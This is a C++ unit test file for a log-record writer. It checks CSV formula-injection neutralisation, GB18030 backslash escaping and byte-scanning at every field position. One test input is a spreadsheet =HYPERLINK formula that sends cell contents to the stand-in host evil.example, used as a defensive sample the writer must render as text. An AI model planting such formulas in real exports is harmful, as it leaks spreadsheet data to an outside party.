// SPDX-License-Identifier: MIT
#include "export/RecordWriter.h"

#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <string>
#include <vector>

namespace {

struct TCase {
    const char* Name;
    TExportFormat Format;
    TTextEncoding Encoding;
    std::string_view Field;
    std::string Expected; // the line written, without its end
    bool CsvRaw = false;
    bool TsvAsUtf8 = false;
};

// What TRecordWriter writes for records whose URI stem (the only column) is each of Fields, in
// the layout Case asks for, with File in the file column when there is one.
std::string OutputFor(const TCase& Case, const std::vector<std::string_view>& Fields, std::string_view File = {})
{
    TExportLayout layout;
    layout.Format = Case.Format;
    layout.Encoding = Case.Encoding;
    layout.RecordAndKind = false;
    layout.FileColumn = !File.empty();
    layout.Columns = {colUriStem};
    layout.CsvRaw = Case.CsvRaw;
    layout.TsvAsUtf8 = Case.TsvAsUtf8;
    char* bytes = nullptr;
    std::size_t size = 0;
    std::FILE* out = ::open_memstream(&bytes, &size);
    {
        TRecordWriter writer(out, layout);
        for (const std::string_view field : Fields) {
            TWideFields wide;
            wide.Field[colUriStem] = field;
            TLogRecord record;
            record.Fields.SetWide(&wide);
            writer.WriteRecord(0, record, File);
        }
    }
    std::fclose(out);
    std::string output(bytes, size);
    std::free(bytes);
    return output;
}

std::string_view LineEnd(const TCase& Case) { return Case.Format == efCsv ? "\r\n" : "\n"; }

// The line written for Case.Field, without its end.
std::string LineFor(const TCase& Case, std::string_view File = {})
{
    const std::string line = OutputFor(Case, {Case.Field}, File);
    EXPECT_TRUE(line.ends_with(LineEnd(Case))) << Case.Name;
    return line.substr(0, line.size() - std::min(line.size(), LineEnd(Case).size()));
}

constexpr auto Csv = efCsv;
constexpr auto Tsv = efTsv;
constexpr auto Utf8 = TTextEncoding::Utf8;
constexpr auto Gb = TTextEncoding::Gb18030;

// A visitor writes user agents, referers and queries; a spreadsheet evaluates a field that
// starts with =, +, -, @, a tab or a CR. Such a field becomes text behind an apostrophe.
TEST(RecordWriterTest, CsvWritesFormulasAsText)
{
    const TCase cases[] = {
        {"equals", Csv, Utf8, "=1+2", "\"'=1+2\""},
        {"hyperlink", Csv, Utf8, "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
        {"plus", Csv, Utf8, "+1+2", "\"'+1+2\""},
        {"minus", Csv, Utf8, "-2+3", "\"'-2+3\""},
        {"at", Csv, Utf8, "@SUM(1+1)", "\"'@SUM(1+1)\""},
        {"tab", Csv, Utf8, "\t=1", "\"'\t=1\""},
        {"carriage return", Csv, Utf8, "\r=1", "\"'\r=1\""},
        {"after conversion", Csv, Gb, "=\xD0\xC2", "\"'=\xE6\x96\xB0\""},
        {"empty IIS field", Csv, Utf8, "-", "-"},
        {"empty", Csv, Utf8, "", ""},
        {"formula inside", Csv, Utf8, "a=1+2", "a=1+2"},
        {"blank first", Csv, Utf8, " =1", " =1"},
        {"raw", Csv, Utf8, "=1+2", "=1+2", true},
        {"raw quoted", Csv, Utf8, "=a,\"b\"", "\"=a,\"\"b\"\"\"", true},
        {"raw minus", Csv, Utf8, "-1", "-1", true},
        {"tsv stays exact", Tsv, Utf8, "=1+2", "=1+2"},
    };
    for (const TCase& c : cases)
        EXPECT_EQ(LineFor(c), c.Expected) << c.Name;
    // A file name is a field the spreadsheet reads as well.
    EXPECT_EQ(LineFor({"file", Csv, Utf8, "/", ""}, "=x.log"), "\"'=x.log\",/");
}

// In GB18030 a backslash byte may be the second byte of a character (誠 is D5 5C): only a
// backslash of its own is escaped. UTF-8 has no such characters: every 5C is a backslash.
TEST(RecordWriterTest, EscapingAndConversionTakeWholeCharacters)
{
    const TCase cases[] = {
        {"trail bytes", Tsv, Gb, "/\xD5\x5C\xD0\xC5/\xE5\x5C\x98\xCB.html", "/\xD5\x5C\xD0\xC5/\xE5\x5C\x98\xCB.html"},
        {"backslash after a trail", Tsv, Gb, "\xD5\x5C\x5C", "\xD5\x5C\\\\"},
        {"ascii backslash", Tsv, Gb, "a\\b\tc", "a\\\\b\\tc"},
        {"four-byte character", Tsv, Gb, "\x81\x30\x81\x30\\", "\x81\x30\x81\x30\\\\"},
        {"byte of its own", Tsv, Gb, "\xFF\\", "\xFF\\\\"},
        {"lead before a tab", Tsv, Gb, "\xD5\t", "\xD5\\t"},
        {"lead at the end", Tsv, Gb, "\\\xD5", "\\\\\xD5"},
        {"utf-8 bytes", Tsv, Utf8, "\xD5\x5C", "\xD5\\\\"},
        {"converted", Tsv, Gb, "\xD5\x5C\x5C", "\xE8\xAA\xA0\\\\", false, true},
        {"converted bad byte", Tsv, Utf8, "\\\xFF", "\\\\\xEF\xBF\xBD", false, true},
        {"valid utf-8 as it is", Tsv, Utf8, "\xE4\xB8\xAD\t", "\xE4\xB8\xAD\\t", false, true},
        {"csv converts", Csv, Gb, "\xD5\x5C,", "\"\xE8\xAA\xA0,\""},
        {"csv bad byte", Csv, Utf8, "/\xE4\xB8\xAD\xFF.html", "/\xE4\xB8\xAD\xEF\xBF\xBD.html"},
    };
    for (const TCase& c : cases)
        EXPECT_EQ(LineFor(c), c.Expected) << c.Name;
}

// A field is read sixteen bytes at a time, then byte by byte: a byte that needs quoting,
// escaping or converting is found at every place in fields of every length.
TEST(RecordWriterTest, SpecialBytesAreFoundAnywhereInFieldsOfAnyLength)
{
    // Field: the byte put into a field of q's; Expected: what it becomes.
    const TCase kinds[] = {
        {"comma", Csv, Utf8, ",", ","},
        {"backslash", Tsv, Utf8, "\\", "\\\\"},
        {"bad byte", Csv, Utf8, "\xFF", "\xEF\xBF\xBD"},
        {"bad byte in tsv", Tsv, Utf8, "\xFF", "\xEF\xBF\xBD", false, true},
    };
    for (const TCase& kind : kinds) {
        std::vector<std::string> fields;
        std::string expected;
        for (std::size_t length = 1; length <= 40; ++length)
            for (std::size_t at = 0; at < length; ++at) {
                fields.push_back(std::string(length, 'q').replace(at, 1, kind.Field));
                const std::string written = std::string(length, 'q').replace(at, 1, kind.Expected);
                expected += kind.Field == "," ? '"' + written + '"' : written;
                expected += LineEnd(kind);
            }
        EXPECT_EQ(OutputFor(kind, {fields.begin(), fields.end()}), expected) << kind.Name;
    }
}

} // namespace
